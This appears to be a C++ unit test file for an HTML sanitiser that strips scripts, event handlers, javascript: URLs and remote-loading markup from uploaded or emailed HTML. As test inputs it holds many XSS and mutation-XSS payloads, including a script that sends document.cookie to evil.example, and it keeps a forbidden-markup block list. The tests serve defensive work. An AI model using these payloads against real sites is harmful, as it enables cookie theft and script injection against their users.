#include "upload/HtmlSanitizer.h"

#include <QRegularExpression>
#include <gtest/gtest.h>

using namespace sv;

namespace {

// Markup that must never come out of the sanitiser, whatever went in.
const QStringList kForbidden{
    QStringLiteral("<script"),     QStringLiteral("<iframe"),   QStringLiteral("<object"),
    QStringLiteral("<embed"),      QStringLiteral("<meta"),     QStringLiteral("<svg"),
    QStringLiteral("<math"),       QStringLiteral("<form"),     QStringLiteral("<input"),
    QStringLiteral("<noscript"),   QStringLiteral("<link"),     QStringLiteral("<base"),
    QStringLiteral("javascript:"), QStringLiteral("vbscript:"), QStringLiteral("expression("),
    QStringLiteral("<!--"),        QStringLiteral("<![cdata")};

// An event handler is an attribute "on…=" inside a tag.
const QRegularExpression kHandler(QStringLiteral("<[^>]*\\son[a-z]+\\s*="),
                                  QRegularExpression::CaseInsensitiveOption);

void expectHarmless(const QString& output, const QString& input) {
    for (const QString& bad : kForbidden)
        EXPECT_FALSE(output.contains(bad, Qt::CaseInsensitive))
            << "found " << bad.toStdString() << " in " << output.toStdString() << " from "
            << input.toStdString();
    EXPECT_FALSE(kHandler.match(output).hasMatch()) << output.toStdString();
}

} // namespace

TEST(HtmlSanitizer, KeepsFormattingAndRemovesWhatCanRun) {
    struct Case {
        const char* input;
        const char* expected;
    };
    const Case cases[] = {
        {"<p class=intro style=\"color: blue\">Hi <b>there</b> &amp; <i>you</i></p>",
         "<p class=\"intro\" style=\"color: blue\">Hi <b>there</b> &amp; <i>you</i></p>"},
        {"<SCRIPT>alert(1)</SCRIPT><p>after</p>", "<p>after</p>"},
        {"<script type=text/javascript>document.write('<p>x</p>')</script>ok", "<p>ok</p>"},
        {"<p onclick=\"steal()\" ONMOUSEOVER='x()' title=t>x</p>", "<p title=\"t\">x</p>"},
        {"<img src=x onerror=alert(1)>", "<img src=\"x\">"},
        {"<a href=JAVASCRIPT:alert(1)>js</a>", "<a>js</a>"},
        {"<a href=\" java&#x09;script:alert(1)\">tab</a>", "<a>tab</a>"},
        {"<a href=\"&#106;avascript:alert(1)\">entity</a>", "<a>entity</a>"},
        {"<a href=\"vbscript:msgbox\">vb</a>", "<a>vb</a>"},
        {"<a href=\"data:text/html;base64,PHNjcmlwdD4=\">data</a>", "<a>data</a>"},
        {"<a href=\"https://example.com/?a=1&amp;b=2\" target=_blank>ok</a>",
         "<a href=\"https://example.com/?a=1&amp;b=2\">ok</a>"},
        {"<a href=\"mailto:ann@example.com\">mail</a> <a href=\"#top\">top</a>",
         "<a href=\"mailto:ann@example.com\">mail</a> <a href=\"#top\">top</a>"},
        {"<iframe src=\"https://evil.example/\"></iframe>x", "x"},
        // What browsers show without the plug-in stays.
        {"<object data=a.swf><param name=x value=y>inner</object><embed src=b.swf>", "inner"},
        {"<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\"><p>x</p>",
         "<p>x</p>"},
        {"<!-- <script>alert(1)</script> --><p>x</p>", "<p>x</p>"},
        {"<style>p { color: red; }</style><p>x</p>", "<style>p { color: red; }</style><p>x</p>"},
        {"<style>@import url(https://evil.example/x.css);</style><p>x</p>", "<p>x</p>"},
        {"<style>div { width: expr\\65 ssion(alert(1)) }</style><p>x</p>", "<p>x</p>"},
        {"<style>body { background: url('javascript:alert(1)') }</style><p>x</p>", "<p>x</p>"},
        {"<style>b { -moz-binding: url(x.xml#y) }</style><p>x</p>", "<p>x</p>"},
        {"<div style=\"width: expression(alert(1))\">x</div>", "<div>x</div>"},
        {"<div style=\"background: url(javascript:alert(1))\">x</div>", "<div>x</div>"},
        {"<div style=\"background: url(https://img.example/a.png)\">x</div>",
         "<div style=\"background: url(https://img.example/a.png)\">x</div>"},
        {"<p title=\"a&quot;b<c>'d\">x</p>", "<p title=\"a&quot;b&lt;c&gt;&#39;d\">x</p>"},
        {"<o:p>office</o:p>", "<p>office</p>"},
        {"<form action=https://evil.example/><input name=pw><button>Go</button>text</form>",
         "Gotext"},
        {"<embed src=a.swf><p>after an element the parser thinks has content</p>",
         "<p>after an element the parser thinks has content</p>"},
        {"<picture><source srcset=a.webp><img src=\"https://img.example/a.png\"></picture>",
         "<img src=\"https://img.example/a.png\">"},
        {"<img src=\"data:image/png;base64,iVBORw0KGgo=\">",
         "<img src=\"data:image/png;base64,iVBORw0KGgo=\">"},
        {"<img src=\"data:image/svg+xml;base64,PHN2Zz4=\"><p>x</p>", "<p>x</p>"},
        {"<table border=1><tr><td bgcolor=#eee colspan=2>cell</td></tr></table>",
         "<table border=\"1\"><tr><td bgcolor=\"#eee\" colspan=\"2\">cell</td></tr></table>"},
        {"<body bgcolor=#ffeedd onload=alert(1)><p>x</p></body>",
         "<div bgcolor=\"#ffeedd\"><p>x</p></div>"},
    };
    for (const Case& c : cases) {
        const QString input = QString::fromUtf8(c.input);
        const QString output = HtmlSanitizer::sanitize(input);
        EXPECT_EQ(output.toStdString(), std::string(c.expected)) << c.input;
        expectHarmless(output, input);
    }
}

TEST(HtmlSanitizer, NastyMarkupNeverBecomesActive) {
    const char* const inputs[] = {
        "<scr<script>ipt>alert(1)</script>",
        "<<script>script>alert(1)<</script>/script>",
        "<SCRIPT SRC=//evil.example/x.js></SCRIPT>",
        "<img \"\"\"><script>alert(1)</script>\">",
        "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>",
        "<svg><script>alert(1)</script></svg><svg onload=alert(1)>",
        "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
        "<xmp><p title=\"</xmp><img src=x onerror=alert(1)>\"></xmp>",
        "<textarea></textarea><img src=x onerror=alert(1)></textarea>",
        "<title><img src=x onerror=alert(1)></title>",
        "<![CDATA[<script>alert(1)</script>]]><p>x</p>",
        "<p>unterminated <b>bold <i>italic <a href='javascript:alert(1)'",
        "<a href=\"java\nscript:alert(1)\">x</a><a href=\"\x01javascript:alert(1)\">y</a>",
        "<div style=\"x:expre/**/ssion(alert(1))\">x</div>",
        "<style>x{background:url(\"vbscript:alert(1)\")}</style>",
        "<style></style><script>alert(1)</script></style>",
        "<base href=\"javascript:alert(1)//\"><a href=\"x\">x</a>",
        "<link rel=stylesheet href=\"https://evil.example/x.css\">",
        "<isindex action=javascript:alert(1) type=image>",
        "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>",
        "<object data=\"javascript:alert(1)\"></object>",
        "<embed src=\"data:text/html;base64,PHNjcmlwdD4=\">",
        "<a href=\"  javascript:alert(1)\">x</a>",
        "<img src=`javascript:alert(1)`>",
        "<div onmouseover\n=\nalert(1)>x</div>",
        "<details open ontoggle=alert(1)>",
        "<p/onclick=alert(1)>x</p>",
    };
    for (const char* raw : inputs) {
        const QString input = QString::fromUtf8(raw);
        expectHarmless(HtmlSanitizer::sanitize(input), input);
    }
}

TEST(HtmlSanitizer, EmbedsInlineImagesByContentId) {
    const auto resolve = [](const QString& id) {
        return id == QLatin1String("logo@example.com")
                   ? QStringLiteral("data:image/png;base64,iVBORw0KGgo=")
                   : QString();
    };
    EXPECT_EQ(HtmlSanitizer::sanitize(QStringLiteral("<img src=\"cid:logo@example.com\" alt=logo>"),
                                      resolve),
              QStringLiteral("<img src=\"data:image/png;base64,iVBORw0KGgo=\" alt=\"logo\">"));
    // Percent-encoded in the URL, as content-id URLs may be.
    EXPECT_EQ(
        HtmlSanitizer::sanitize(QStringLiteral("<img src=\"cid:logo%40example.com\">"), resolve),
        QStringLiteral("<img src=\"data:image/png;base64,iVBORw0KGgo=\">"));
    // An image that is not in the message is not shown at all.
    EXPECT_EQ(HtmlSanitizer::sanitize(QStringLiteral("<p><img src=\"cid:other\">x</p>"), resolve),
              QStringLiteral("<p>x</p>"));
}

TEST(HtmlSanitizer, SurvivesHugeAndEmptyInput) {
    EXPECT_EQ(HtmlSanitizer::sanitize(QString()), QString());
    EXPECT_EQ(HtmlSanitizer::sanitize(QStringLiteral("   \n")), QString());
    QString deep;
    for (int i = 0; i < 100000; ++i)
        deep += QStringLiteral("<div>");
    deep += QStringLiteral("bottom");
    const QString output = HtmlSanitizer::sanitize(deep);
    EXPECT_EQ(output.count(QStringLiteral("<div>")), output.count(QStringLiteral("</div>")));
    const QString binary = QString::fromLatin1(QByteArray("\x00\x01<p>\xff\xfe</p>\x00", 12));
    expectHarmless(HtmlSanitizer::sanitize(binary), binary);
}

TEST(HtmlSanitizer, EscapesInTheGivenOrder) {
    EXPECT_EQ(HtmlSanitizer::escape(QStringLiteral("Q&A <draft> \"it's\"")),
              QStringLiteral("Q&amp;A &lt;draft&gt; &quot;it&#39;s&quot;"));
    EXPECT_EQ(HtmlSanitizer::escape(QStringLiteral("&lt;")), QStringLiteral("&amp;lt;"));
}

// A whole design from elsewhere (the sync folder): its frame, styles and placeholders stay;
// nothing in it runs or loads from another place.
TEST(HtmlSanitizer, ADocumentKeepsItsDesignAndLosesWhatRunsOrLoads) {
    const QString shipped = QString::fromUtf8(R"(<!DOCTYPE html>
<html lang="en">
<head>
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>__FILENAME__</title>
<link rel="canonical" href="__LANDINGPAGEURL__">
<style>
body { margin: 0; background: #fbf8f1 url(bg.png); }
.meta span + span::before { content: " \00b7  "; }
</style>
</head>
<body class="page">
<main>
<h1>__FILENAME__</h1>
<p class="meta"><span>__FILESIZE__</span><span>__FILETYPE__</span></p>
<div class="preview">__PREVIEW__</div>
<p><a id="download-button" href="__PREVIEWURL__" download="__FILENAME__">Download file</a></p>
<footer data-unix="__UNIXSHAREDATE__"><a href="__LANDINGPAGEURL__">Link to this page</a></footer>
</main>
</body>
</html>
)");
    const QString kept = HtmlSanitizer::sanitizeDocument(shipped);
    for (const char* part :
         {"<!DOCTYPE html>", "<html lang=\"en\">", "<head>", "<meta charset=\"utf-8\">",
          "<meta name=\"viewport\" content=\"width=device-width, initial-scale=1\">",
          "<title>__FILENAME__</title>", "<link rel=\"canonical\" href=\"__LANDINGPAGEURL__\">",
          "background: #fbf8f1 url(bg.png);", "content: \" \\00b7  \";", "<body class=\"page\">",
          "<h1>__FILENAME__</h1>", "<div class=\"preview\">__PREVIEW__</div>",
          "<a id=\"download-button\" href=\"__PREVIEWURL__\" download=\"__FILENAME__\">",
          "<footer data-unix=\"__UNIXSHAREDATE__\">", "</body>", "</html>"})
        EXPECT_TRUE(kept.contains(QString::fromUtf8(part))) << part << "\n" << kept.toStdString();
    EXPECT_EQ(HtmlSanitizer::sanitizeDocument(kept), kept) << "a clean design stays as it is";

    struct Case {
        const char* what;
        const char* markup;
        const char* gone; // never in the output
    };
    const Case hostile[] = {
        {"a script", "<script>fetch('https://evil.example/'+document.cookie)</script>", "evil"},
        {"a handler", "<body onload=\"steal()\"><p>x</p></body>", "steal"},
        {"a javascript: link", "<a href=\"javascript:steal()\">x</a>", "steal"},
        {"a refresh", "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\">",
         "evil"},
        {"a style sheet link", "<link rel=\"stylesheet\" href=\"https://evil.example/s.css\">",
         "evil"},
        {"an icon link", "<link rel=\"icon\" href=\"https://evil.example/i.png\">", "evil"},
        {"a remote image", "<img src=\"https://evil.example/pixel.gif\">", "evil"},
        {"a network-path image", "<img src=\"//evil.example/pixel.gif\">", "evil"},
        {"a remote background", "<td background=\"http://evil.example/b.png\">x</td>", "evil"},
        {"a remote style", "<p style=\"background:url(https://evil.example/p)\">x</p>", "evil"},
        {"a remote font",
         "<style>@font-face { font-family: x; src: url(//evil.example/f.woff); }</style>", "evil"},
        {"an import", "<style>@import 'https://evil.example/s.css';</style>", "evil"},
        {"an image set in a sheet",
         "<style>p{color:red;background:image-set('https://evil.example/x' 1x)}</style>", "evil"},
        {"an escaped image set in a style",
         "<p style=\"color:red;background:\\69 mage-set(&quot;//evil.example/x&quot; 1x)\">x</p>",
         "evil"},
        {"a cross-fade",
         "<p style=\"background:cross-fade(url(a.png), url(//evil.example/x))\">x</p>", "evil"},
        {"a frame", "<iframe src=\"https://evil.example/\"></iframe>", "evil"},
        {"an object", "<object data=\"https://evil.example/x.swf\"></object>", "evil"},
        {"a form", "<form action=\"https://evil.example/\"><input name=p></form>", "evil"},
        {"a base", "<base href=\"https://evil.example/\">", "evil"},
        {"svg", "<svg><script>steal()</script></svg>", "steal"},
    };
    for (const Case& c : hostile) {
        const QString in = QStringLiteral("<html><head><title>t</title></head><body>%1"
                                          "<p>__FILENAME__</p></body></html>")
                               .arg(QString::fromUtf8(c.markup));
        const QString out = HtmlSanitizer::sanitizeDocument(in);
        EXPECT_FALSE(out.contains(QLatin1String(c.gone))) << c.what << ": " << out.toStdString();
        EXPECT_FALSE(out.contains(QLatin1String("<script"), Qt::CaseInsensitive)) << c.what;
        EXPECT_FALSE(kHandler.match(out).hasMatch()) << c.what;
        EXPECT_TRUE(out.contains(QLatin1String("<p>__FILENAME__</p>"))) << c.what;
    }
    // The declarations around a dropped one stay.
    EXPECT_TRUE(
        HtmlSanitizer::sanitizeDocument(
            QStringLiteral("<p style=\"color:red;background:image-set('//evil.example/x' "
                           "1x)\">x</p><style>p{margin:0;content:image-set('//e/x' 1x)}</style>"))
            .contains(QLatin1String("<p style=\"color:red;\">x</p><style>p{margin:0;}</style>")));
    // A data image stays (it loads from nowhere).
    EXPECT_TRUE(HtmlSanitizer::sanitizeDocument(
                    QStringLiteral("<img src=\"data:image/png;base64,iVBORw0KGgo=\">"))
                    .contains(QLatin1String("data:image/png;base64,iVBORw0KGgo=")));
}
